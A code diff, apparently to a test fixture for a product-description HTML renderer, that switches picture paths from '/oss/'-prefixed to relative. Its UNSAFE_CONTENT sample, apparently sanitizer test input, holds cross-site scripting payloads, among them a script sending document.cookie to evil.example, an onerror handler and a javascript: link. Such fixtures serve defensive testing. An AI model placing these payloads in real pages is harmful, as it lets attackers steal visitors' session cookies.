@@ -146,7 +146,8 @@ const DATE_TIME = 'yyyy-MM-dd HH:mm:ss';
 
 /** A plain HTML description: stacked pictures and a highlighted line. */
 function content(pictures: string[], highlight: string): string {
-  const imgs = pictures.map((p) => `<p><img src="/oss/${p}" style="width:100%"/></p>`).join('');
+  // Relative picture paths: the app completes them with the image host.
+  const imgs = pictures.map((p) => `<p><img src="${p}" style="width:100%"/></p>`).join('');
   return `<p style="color:#F20029;font-weight:bold">${highlight}</p>${imgs}`;
 }
 
@@ -158,8 +159,8 @@ function content(pictures: string[], highlight: string): string {
 const UNSAFE_CONTENT =
   '<style>body{display:none}</style>' +
   '<p style="color:#F20029;font-weight:bold">产地直发 · 坏果包赔</p>' +
-  '<p><img src="/oss/goods/apple_1.png" style="width:100%"/></p>' +
-  '<p><img src="/oss/goods/apple_2.png" onerror="alert(document.cookie)" style="width:100%"/></p>' +
+  '<p><img src="goods/apple_1.png" style="width:100%"/></p>' +
+  '<p><img src="goods/apple_2.png" onerror="alert(document.cookie)" style="width:100%"/></p>' +
   '<script>fetch("https://evil.example/steal?c="+document.cookie)</script>' +
   '<p><a href="javascript:alert(1)">点击领取优惠</a></p>' +
   '<iframe src="https://evil.example/frame"></iframe>' +
